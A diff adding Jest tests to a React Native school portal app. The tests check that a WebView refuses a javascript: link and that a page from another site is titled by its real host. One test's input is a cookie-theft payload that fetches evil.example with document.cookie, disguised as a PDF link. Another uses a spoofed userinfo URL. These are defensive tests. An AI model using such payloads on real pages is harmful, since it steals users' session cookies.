@@ -128,6 +128,24 @@ describe('navigation requests', () => {
     expect(requestPermissions).toHaveBeenCalledTimes(1);
   });
 
+  it('refuses a script address quietly: one console line without the address', () => {
+    const log = jest.spyOn(console, 'log').mockImplementation(() => {});
+    renderPortal();
+    act(() => drawnWebView().onLoadProgress?.(100));
+    let answer: boolean | undefined;
+    act(() => {
+      answer = request('javascript:fetch("https://evil.example/?"+document.cookie)//a.pdf');
+    });
+    expect(answer).toBe(false);
+    expect(launchUrl).not.toHaveBeenCalled();
+    expect(fileviewer).not.toHaveBeenCalled();
+    expect(log.mock.calls).toEqual([['Link not opened: javascript: addresses are never opened']]);
+    // Nothing loads, so no busy indicator waits for it.
+    expect(busy()).toBe(false);
+    expect(requestPermissions).toHaveBeenCalledTimes(1);
+    log.mockRestore();
+  });
+
   it('launches in the mode the policy says', () => {
     renderPortal();
     act(() => void request('upi://pay?pa=school@bank'));
@@ -228,6 +246,35 @@ describe('back from another app', () => {
     appStateTo('background');
     appStateTo('active');
     expect(busy()).toBe(true);
+  });
+});
+
+describe('pages of other sites', () => {
+  it('show their host as the title of an inner page, never their PageTitle', () => {
+    renderPortal();
+    act(() => drawnWebView().onLoadStart?.(`${settings.portalHomeAddress}P1001`));
+    const checks = jest.mocked(testReachability).mock.calls.length;
+    act(() =>
+      drawnWebView().onLoadStart?.(
+        'https://10.0.2.2:8080@secure.gateway.example/mw/user/mwdashboard?PageTitle=Fee+Payment',
+      ),
+    );
+    const title = screen.getByTestId('page-title');
+    expect(title.props.children).toBe('secure.gateway.example');
+    // Too long for the bar, a host is drawn smaller; it loses its start, never its end.
+    expect(title.props).toMatchObject({ adjustsFontSizeToFit: true, ellipsizeMode: 'head' });
+    expect(screen.queryByTestId('schoolLogo')).toBeNull();
+    expect(screen.queryByLabelText('Sign out')).toBeNull();
+    expect(screen.getByTestId('webview-back')).toBeTruthy();
+    // Nor do they start the reachability check.
+    expect(testReachability).toHaveBeenCalledTimes(checks);
+
+    act(() => drawnWebView().onLoadStart?.(`${base}fee?PageTitle=Fee+Payment`));
+    expect(screen.getByTestId('page-title').props.children).toBe('Fee Payment');
+    expect(screen.getByTestId('page-title').props).toMatchObject({
+      adjustsFontSizeToFit: false,
+      ellipsizeMode: 'tail',
+    });
   });
 });
 
